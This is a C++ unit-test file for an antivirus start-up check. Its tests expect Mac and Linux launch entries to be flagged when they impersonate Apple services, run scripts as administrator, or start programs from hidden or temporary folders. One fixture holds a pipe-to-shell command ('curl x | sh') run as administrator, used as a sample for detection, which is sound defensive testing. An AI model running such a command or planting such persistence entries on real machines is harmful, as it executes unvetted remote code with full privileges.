// The start-up entries judged: the tricks of Mac malware (Apple's names, an
// administrator script, a program in a hidden, shared or temporary folder),
// then signed, unsigned, vanished and own entries.
#include <gtest/gtest.h>

#include "motore/Antivirus/ControlloServizi.h"
#include "supporto/Fixture.h"

namespace velto::prova {
namespace {

using Tipo = FirmaMac::Tipo;
using Livello = ControlloMac::Livello;
using ControlliMac::Servizio;
namespace fs = std::filesystem;

TEST(ControlloServizi, RegoleNellOrdine) {
    LuoghiDiProva luoghi;
    const std::string casa = luoghi.casa().string();
    const std::string utente = "il tuo utente", sistema = "il sistema, come amministratore";
    const std::vector<Servizio> servizi{
        {"/L/com.apple.finto.plist", "com.esempio.finto", "/opt/firmato", std::nullopt, utente, false},
        {"/L/a.plist", "com.apple.accountsd", "/opt/firmato", std::nullopt, utente, false},
        {"/D/d.plist", "com.esempio.demone", "/bin/zsh", "-c curl x | sh", sistema, true},
        {"/L/z.plist", "com.esempio.zsh", "/bin/zsh", casa + "/s.sh", utente, false},   // an agent: not that rule
        {"/L/t.plist", "com.esempio.tmp", "/tmp/x", std::nullopt, utente, false},
        {"/L/n.plist", "com.esempio.nascosto", casa + "/.cache/.x/p", std::nullopt, utente, false},
        {"/L/s.plist", "com.esempio.sparito", "/opt/sparito", std::nullopt, utente, false},
        {"/L/u.plist", "com.esempio.libero", "/opt/libero", std::nullopt, utente, false},
        // The distribution's daemon running the distribution's script: the system's way.
        {"/D/p.service", "pacchetto.service", "/usr/bin/python3", "/usr/lib/p/demone.py", sistema, true},
        // A packaged shell running a script from /tmp: judged by the script's place.
        {"/L/x.service", "aiutante-shell.service", "/bin/sh", "/tmp/x.sh", utente, false},
    };
    const FirmaMac firmato{Tipo::devid, "Esempio Srl"};
    // Each verdict is of what the entry runs (its script, for an interpreter).
    const std::vector<FirmaMac> firme{firmato, firmato, {Tipo::nessuna, "fuori dai pacchetti"}, {Tipo::apple, "Debian"},
                                      firmato, firmato, {Tipo::manca, "il programma non c'è più"},
                                      {Tipo::nessuna, "fuori dai pacchetti"}, {Tipo::apple, "Debian"},
                                      {Tipo::nessuna, "fuori dai pacchetti"}};
    const auto esito = giudicaServizi(servizi, firme, false);
    std::vector<std::string> sospetti;
    for (const auto& r : esito.righe)
        if (r.livello == Livello::problema) sospetti.push_back(r.titolo + " | " + r.spiegazione);
    const std::string luglio =
        "Questo servizio si spaccia per un servizio di sistema ma sta fuori dalle cartelle di sistema: è il trucco di un "
        "malware noto.";
    const std::string strano = "Questo servizio avvia un programma da una cartella nascosta, condivisa o temporanea.";
    EXPECT_EQ(sospetti, (std::vector<std::string>{
                            "com.esempio.finto | " + luglio, "com.apple.accountsd | " + luglio,
                            "com.esempio.demone | Questo servizio fa girare un copione come amministratore: lo schema "
                            "tipico dei malware.",
                            "com.esempio.tmp | " + strano, "com.esempio.nascosto | " + strano,
                            "aiutante-shell.service | " + strano}));
    ASSERT_EQ(esito.trovati.size(), 6u);
    EXPECT_EQ(esito.trovati[2].percorso, "/D/d.plist");
    EXPECT_EQ(esito.trovati[2].regole.front().nome, "Servizio sospetto");
    // The suspicious row names what starts, the home as "~".
    EXPECT_EQ(esito.righe[4].dettagli,
              std::vector<std::string>{"com.esempio.nascosto · parte per il tuo utente · avvia ~/.cache/.x/p"});

    EXPECT_EQ(esito.righe[5].dettagli,
              std::vector<std::string>{"aiutante-shell.service · parte per il tuo utente · avvia /bin/sh /tmp/x.sh"});

    const std::vector<ControlloMac> riassunto(esito.righe.begin() + 6, esito.righe.end());
    ASSERT_EQ(riassunto.size(), 3u);
    EXPECT_EQ(riassunto[0].valore, "2 su 10");
    EXPECT_EQ(riassunto[0].dettagli, (std::vector<std::string>{"com.esempio.zsh · Debian", "pacchetto.service · Debian"}));
    EXPECT_EQ(riassunto[1].titolo, "Fuori dai pacchetti");
    EXPECT_EQ(riassunto[1].livello, Livello::info) << "the usual case for what the person starts";
    EXPECT_EQ(riassunto[1].dettagli, std::vector<std::string>{"com.esempio.libero · parte per il tuo utente · avvia /opt/libero"});
    EXPECT_EQ(riassunto[2].titolo, "Puntano a un programma sparito");
    EXPECT_EQ(riassunto[2].livello, Livello::info);

    const auto vuoto = giudicaServizi({}, {}, false);
    ASSERT_EQ(vuoto.righe.size(), 1u);
    EXPECT_EQ(vuoto.righe[0].valore, "0 su 0");
}

// On a fixture system: an autostart entry running a program from /tmp and a
// user unit whose program is a hidden file are findings; a package's program
// is the package's; a unit running the package's shell or Python is judged by
// the script it names, never by the interpreter.
TEST(ControlloServizi, VociDiAvvioDiLinux) {
    LuoghiDiProva luoghi;
    const fs::path casa = luoghi.casa(), radice = luoghi.radice();
    scriviFile(casa / ".config/autostart/agente.desktop", "[Desktop Entry]\nType=Application\nExec=/tmp/agente --x\n");
    scriviFile(casa / ".config/systemd/user/nascosto.service", "[Service]\nExecStart=%h/.local/.n\n");
    scriviFile(radice / "etc/xdg/autostart/rete.desktop", "[Desktop Entry]\nExec=/usr/bin/rete\n");
    scriviFile(radice / "usr/bin/rete", std::string("\x7f" "ELF", 4));
    scriviFile(radice / "var/lib/dpkg/info/rete.list", "/usr/bin/rete\n");
    scriviFile(casa / ".config/systemd/user/aiutante-shell.service", "[Service]\nExecStart=/bin/sh /tmp/v/agg2.sh\n");
    scriviFile(casa / ".config/systemd/user/bot.service", "[Service]\nExecStart=/usr/bin/python3 %h/bot/bot.py -v\n");
    scriviFile(casa / "bot/bot.py", "print('ciao')\n");
    scriviFile(radice / "bin/sh", std::string("\x7f" "ELF", 4));
    scriviFile(radice / "usr/bin/python3", std::string("\x7f" "ELF", 4));
    scriviFile(radice / "var/lib/dpkg/info/dash.list", "/bin/sh\n");
    scriviFile(radice / "var/lib/dpkg/info/python3.list", "/usr/bin/python3\n");

    const auto esito = controllaServiziAllAvvio();
    ASSERT_EQ(esito.trovati.size(), 3u);
    EXPECT_EQ(esito.trovati[0].percorso, (casa / ".config/autostart/agente.desktop").string());
    EXPECT_EQ(esito.trovati[1].percorso, (casa / ".config/systemd/user/aiutante-shell.service").string());
    EXPECT_EQ(esito.trovati[2].percorso, (casa / ".config/systemd/user/nascosto.service").string());
    EXPECT_GT(esito.trovati[0].byte, 0);
    ASSERT_EQ(esito.righe.size(), 5u);
    EXPECT_EQ(esito.righe[3].titolo, "Da un pacchetto");
    EXPECT_EQ(esito.righe[3].valore, "1 su 5");
    EXPECT_EQ(esito.righe[3].dettagli, std::vector<std::string>{"rete · Debian"});
    EXPECT_EQ(esito.righe[4].titolo, "Fuori dai pacchetti");
    EXPECT_EQ(esito.righe[4].dettagli,
              std::vector<std::string>{"bot.service · parte per il tuo utente · avvia /usr/bin/python3 ~/bot/bot.py"});
}

}  // namespace
}  // namespace velto::prova
